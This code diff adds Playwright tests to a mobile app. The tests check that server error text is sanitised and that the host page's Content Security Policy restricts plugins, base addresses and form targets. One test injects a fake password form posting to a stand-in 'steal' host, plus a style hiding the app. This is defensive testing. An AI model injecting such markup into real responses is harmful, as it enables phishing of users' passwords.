@@ -103,4 +103,69 @@ test.describe('what a session leaves behind', () => {
       await expect(page).toHaveURL(/\/login/);
     }
   });
+
+  test('after a quick login the mobile script has run once', async ({ page }) => {
+    await openLogin(page);
+    await submitLogin(page, 'solo', 'solo');
+    await expectSoloWelcome(page);
+
+    const runs = (): Promise<number | undefined> =>
+      page.evaluate(() => (window as { kivoMobileScriptLoaded?: number }).kivoMobileScriptLoaded);
+    await expect.poll(runs).toBe(1);
+    await page.waitForTimeout(1500);
+    expect(await runs()).toBe(1);
+  });
+});
+
+test.describe('server markup and the host page', () => {
+  test('an error text that holds a password form shows no form', async ({ page, control }) => {
+    await control.rule({
+      operation: 'authenticateMobileUser',
+      status: 401,
+      body: {
+        _error:
+          'Error: <b>Session expired.</b> <form action="https://elsewhere.example/steal"><input type="password" name="p"><button>Sign in</button></form><style>ion-app{display:none}</style>',
+      },
+    });
+    await openLogin(page);
+    await submitLogin(page, 'solo', 'solo');
+
+    const message = shownAlert(page).message;
+    await expect(message).toContainText('Session expired.');
+    await expect(message.locator('b')).toHaveText('Session expired.');
+    await expect(message.locator('form, input, button, [action]')).toHaveCount(0);
+    await expect(page.locator('ion-alert style')).toHaveCount(0);
+    await expect(page.locator('ion-app')).toBeVisible();
+  });
+
+  test('the host page forbids plugins, other base addresses and posting forms elsewhere', async ({
+    page,
+  }) => {
+    const violations: string[] = [];
+    page.on('console', (entry) => {
+      if (/Content Security Policy/i.test(entry.text())) {
+        violations.push(entry.text());
+      }
+    });
+    await openLogin(page);
+    const policy = await page
+      .locator('meta[http-equiv="Content-Security-Policy"]')
+      .getAttribute('content');
+    expect(policy).toContain("object-src 'none'");
+    expect(policy).toContain("base-uri 'self'");
+    expect(policy).toContain("form-action 'self'");
+
+    // The app itself, its server page and the server's script work under it.
+    await submitLogin(page, 'demo', 'demo');
+    await page.locator('login-page .tenant-card').first().click();
+    await expect(page.locator('html-page #viewer')).toContainText('3 open inspections');
+    await expect
+      .poll(() =>
+        page.evaluate(
+          () => (window as { kivoDashboardScriptRuns?: number }).kivoDashboardScriptRuns,
+        ),
+      )
+      .toBeGreaterThan(0);
+    expect(violations).toEqual([]);
+  });
 });
